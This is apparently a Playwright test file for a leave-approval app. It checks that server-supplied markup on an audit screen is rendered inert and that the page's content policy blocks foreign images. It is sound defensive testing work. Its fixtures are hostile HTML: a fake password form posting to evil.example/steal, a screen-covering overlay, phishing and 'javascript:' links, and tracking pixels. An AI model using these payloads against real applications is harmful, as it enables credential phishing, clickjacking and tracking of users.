/*
 * Checks what happens to formatted text from the server when an audit screen shows it: words and
 * local pictures stay, while controls, page-covering layers, links and outside pictures lose their
 * effect. `auditWithReason` puts the given markup into the real leave record, opens the audit and
 * returns the page, the form and a growing list of requested addresses. Each test then compares
 * the text a person sees with the elements left in the DOM. The last test leaves server text aside
 * and asks the browser's own content policy about pictures.
 */
import type { Locator, Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { ACCOUNTS } from './accounts';
import { checkA11y } from './axe';
import { onScreen, screenText, swipeTo, tap } from './finger';
import { field, openList, openTask, signedIn } from './flows';
import { withDemo } from './harness';
import { quiet } from './quiet';

const env = withDemo();

/**
 * The ampersand has to be replaced first; done last, it would turn "&lt;" into "&amp;lt;", and the
 * markup would arrive escaped twice.
 */
const xmlText = (s: string) => s.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;');

/**
 * The first-stage leave audit of the busy user, with the reason of the record replaced by formatted text.
 * Without a closing tag the long-text rule renders the reason as markup.
 */
async function auditWithReason(reason: string): Promise<{ page: Page; form: Locator; urls: string[] }> {
  const page = await signedIn(env.browser, env.demo, ACCOUNTS.busy);
  const urls: string[] = [];
  // The listener is attached before the audit is opened and also reports requests that a route
  // aborts, so even an attempt to reach another host is recorded.
  page.on('request', (r) => urls.push(r.url()));
  await page.route('**/GetLeaveFlow**', async (route) => {
    const answer = await route.fetch();
    const body = (await answer.text()).replace(
      /<Q_QJSY>[^<]*<\/Q_QJSY>/,
      `<Q_QJSY>${xmlText(reason)}</Q_QJSY>`,
    );
    // Passing the fetched answer along keeps its status and headers; only the body is exchanged.
    await route.fulfill({ response: answer, body });
  });
  // A leaving page would be refused here rather than loaded.
  await page.route('http://evil.example/**', (route) => route.abort());
  const list = await openList(page, '待办事项');
  const form = await openTask(page, list, '外出开会', 'formAudit12');
  await swipeTo(field(form, 'Q_QJSY'));
  return { page, form, urls };
}

describe('formatted server text on an audit screen', () => {
  it('shows a password form as text only: nothing to type into, nothing that submits', async () => {
    const { page, form } = await auditWithReason(
      '请输入密码<form action="http://evil.example/steal" method="post"><input type="password" name="pw" placeholder="密码"><button type="submit">确认身份',
    );
    const reason = field(form, 'Q_QJSY');
    expect(await screenText(reason)).toBe('请输入密码确认身份');
    expect(await reason.locator('form, input, button, select, textarea').count()).toBe(0);
    await checkA11y(page, 'formAudit12 with a formatted reason');
    await page.context().close();
  });

  it('keeps a fixed layer off the decision buttons: the text stays in its row and the buttons take taps', async () => {
    const { page, form } = await auditWithReason(
      '<div style="position: fixed; top: 0; left: 0; right: 0; bottom: 0; z-index: 99999; background-color: white; color: green; margin-top: -300px; transform: scale(9)">已审批完成',
    );
    const reason = field(form, 'Q_QJSY');
    expect(await screenText(reason)).toBe('已审批完成');
    // The markup asks for a layer that starts 300 pixels higher and is nine times as large.
    // Staying below the row's top edge and within its width shows that neither took effect. A box
    // is null when the element is not visible, and the chain then fails the test as well.
    const [rowBox, layerBox] = await Promise.all([reason.boundingBox(), reason.locator('div').boundingBox()]);
    expect(layerBox && rowBox && layerBox.y >= rowBox.y && layerBox.width <= rowBox.width).toBe(true);
    const row = form.locator('.decision-row[data-control="ucJdwbgsCheck"]');
    await swipeTo(row);
    const agree = row.getByRole('button', { name: '同意', exact: true });
    expect(await onScreen(agree)).toBe(true);
    await tap(agree);
    // The pressed state proves that the tap reached the button and not something lying over it.
    await expect.poll(() => agree.getAttribute('aria-pressed')).toBe('true');
    await page.context().close();
  });

  it('shows links as their text: tapping one leaves nothing and opens no other screen', async () => {
    const { page, form, urls } = await auditWithReason(
      '<a href="http://evil.example/phish" style="font-size: 24px">离开应用<br><a href="#/login/">重新登录<br><a href="javascript:window.ran=1">运行',
    );
    const reason = field(form, 'Q_QJSY');
    // The line breaks survive as text lines even though the links around them are gone.
    expect(await screenText(reason)).toBe('离开应用\n重新登录\n运行');
    expect(await reason.locator('a, [href]').count()).toBe(0);
    // The address includes the part after "#", so a jump to the sign-in route would show here too.
    const before = page.url();
    await tap(reason.getByText('离开应用'));
    await tap(reason.getByText('重新登录'));
    await quiet(page);
    expect(page.url()).toBe(before);
    expect(urls.some((u) => u.startsWith('http://evil.example'))).toBe(false);
    expect(await onScreen(form.locator('.navbar .title'))).toBe(true);
    // This variable would exist only if the script in the last link had run.
    expect(await page.evaluate(() => (window as { ran?: number }).ran)).toBeUndefined();
    await page.context().close();
  });

  it('shows pictures of the office server only', async () => {
    const { page, form, urls } = await auditWithReason(
      '外来<img src="http://evil.example/track.png" alt="外来图"><img src="//evil.example/b.png" alt="外来图二">本地<img src="icons/favicon-32.png" alt="本地图">',
    );
    const reason = field(form, 'Q_QJSY');
    // Of the three pictures, one names another host in full and one without a scheme; just the
    // relative one may remain.
    await expect.poll(() => reason.locator('img').count()).toBe(1);
    const img = reason.locator('img');
    expect(await img.getAttribute('alt')).toBe('本地图');
    expect(new URL((await img.getAttribute('src')) ?? '').origin).toBe(new URL(env.demo.url).origin);
    // The foreign pictures must not even be requested, as a request alone would tell the other
    // host that the text was read.
    expect(urls.some((u) => u.includes('evil.example'))).toBe(false);
    await page.context().close();
  });
});

describe('the page policy for pictures', () => {
  it('once the settings are read, refuses pictures of any host but the office server', async () => {
    const page = await signedIn(env.browser, env.demo, ACCOUNTS.idle);
    // Settles when the picture is refused by the policy or shown.
    const outcome = (src: string) =>
      page.evaluate(
        (address) =>
          new Promise<string>((resolve) => {
            const img = new Image();
            // The listener is in place before the address is set, and it reacts only to that
            // address, so an earlier picture cannot settle this promise. A picture that fails for
            // another reason settles nothing and ends in a timeout.
            document.addEventListener('securitypolicyviolation', (e) => {
              if (e.blockedURI === address) resolve(`refused by ${e.violatedDirective}`);
            });
            img.onload = () => resolve('shown');
            img.src = address;
          }),
        src,
      );
    await page.route('http://evil.example/**', (route) => route.abort());
    expect(await outcome('http://evil.example/track.png')).toBe('refused by img-src');
    expect(await outcome(`${env.demo.url}icons/favicon-32.png`)).toBe('shown');
    await page.context().close();
  });
});
